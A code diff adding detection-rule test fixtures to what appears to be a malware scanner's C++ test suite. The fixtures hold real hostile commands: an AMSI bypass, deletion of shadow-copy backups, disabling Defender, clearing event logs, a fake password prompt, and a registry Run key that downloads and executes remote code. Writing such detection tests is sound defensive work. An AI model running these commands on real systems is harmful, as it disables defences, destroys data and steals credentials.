@@ -5,6 +5,7 @@
 #include <gmock/gmock.h>
 #include <gtest/gtest.h>
 
+#include "internal/base/encoding.h"
 #include "internal/base/hash.h"
 #include "internal/base/testing/temp_dir.h"
 #include "internal/engine/builtin_rules.h"
@@ -250,6 +251,62 @@ TEST(BuiltinRuleFixtures, PartOfATraitDoesNotFire) {
   ASSERT_GT(sectionTable, 64u);
   ASSERT_LT(sectionTable, elf.size());
   EXPECT_FALSE(fires(e, "SVHE-ELF-NO-SECTIONS", elf.substr(0, sectionTable), "/work/in/a"));
+}
+
+// PowerShell's -EncodedCommand form of a command: Base64 of its UTF-16LE text.
+std::string encodedPowerShell(std::string_view command) {
+  std::string wide;
+  for (char c : command) wide += std::string{c, '\0'};
+  return base::Base64Encode(wide);
+}
+
+// Plain variants of a rule's own trait: an auto-run macro that starts its command
+// with VBA's Shell, the tampering or destruction hidden in an encoded command, a
+// macro that starts hidden PowerShell through Windows Script Host, a password
+// dialog in an AppleScript source file, and a start-up key in a registry file.
+TEST(BuiltinRuleFixtures, VariantOfATraitFires) {
+  Engine e = *NewRulesOnly();
+  struct variant {
+    std::string rule, text, path;
+  };
+  const std::string launch = "@echo off\npowershell -nop -w hidden -enc ";
+  const std::vector<variant> variants = {
+      {"SVHE-DOC-MACRO-AUTOEXEC",
+       "Attribute VB_Name = \"Module1\"\nSub AutoOpen()\n    Shell \"cmd /c start /b %TEMP%\\u.exe\", vbHide\nEnd Sub\n",
+       "/work/in/a.bas"},
+      {"SVHE-SCRIPT-AMSI-BYPASS",
+       launch + encodedPowerShell("[Ref].Assembly.GetType('System.Management.Automation.AmsiUtils')"
+                                  ".GetField('amsiInitFailed','NonPublic,Static').SetValue($null,$true)") + "\n",
+       "/work/in/a.bat"},
+      {"SVHE-SCRIPT-BACKUP-DESTRUCTION", launch + encodedPowerShell("vssadmin delete shadows /all /quiet") + "\n",
+       "/work/in/a.bat"},
+      {"SVHE-SCRIPT-DEFENSE-TAMPER",
+       launch + encodedPowerShell("Set-MpPreference -DisableRealtimeMonitoring $true") + "\n", "/work/in/a.bat"},
+      {"SVHE-SCRIPT-LOG-TAMPER", launch + encodedPowerShell("wevtutil cl Security; wevtutil cl System") + "\n",
+       "/work/in/a.bat"},
+      {"SVHE-SCRIPT-WSH-HIDDEN-POWERSHELL",
+       "Attribute VB_Name = \"Module1\"\nSub Informe()\n    CreateObject(\"WScript.Shell\").Run \"powershell -w hidden "
+       "-c Get-Date\", 0\nEnd Sub\n",
+       "/work/in/a.bas"},
+      {"SVHE-SCRIPT-PASSWORD-THEFT",
+       "set p to text returned of (display dialog \"macOS needs your password\" default answer \"\" with hidden "
+       "answer)\n",
+       "/work/in/update.applescript"},
+      {"SVHE-SCRIPT-AUTORUN",
+       "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\CurrentVersion\\Run]"
+       "\n\"upd\"=\"powershell -w hidden -c iex(iwr http://192.0.2.7/a)\"\n",
+       "/work/in/settings.reg"},
+  };
+  for (const variant& v : variants) EXPECT_TRUE(fires(e, v.rule, v.text, v.path)) << v.rule;
+  // An auto-run macro that only sums cells starts nothing.
+  EXPECT_FALSE(fires(e, "SVHE-DOC-MACRO-AUTOEXEC",
+                     "Sub AutoOpen()\n    Range(\"B51\").Value = Application.Sum(Range(\"B2:B50\"))\nEnd Sub\n",
+                     "/work/in/a.bas"));
+  // A registry file that sets a proxy registers nothing at start-up.
+  EXPECT_FALSE(fires(e, "SVHE-SCRIPT-AUTORUN",
+                     "Windows Registry Editor Version 5.00\n\n[HKEY_CURRENT_USER\\Software\\Microsoft\\Windows\\"
+                     "CurrentVersion\\Internet Settings]\n\"ProxyServer\"=\"proxy.example.com:8080\"\n",
+                     "/work/in/proxy.reg"));
 }
 
 TEST(BuiltinRuleFixtures, BatchLoaderSizeBoundary) {
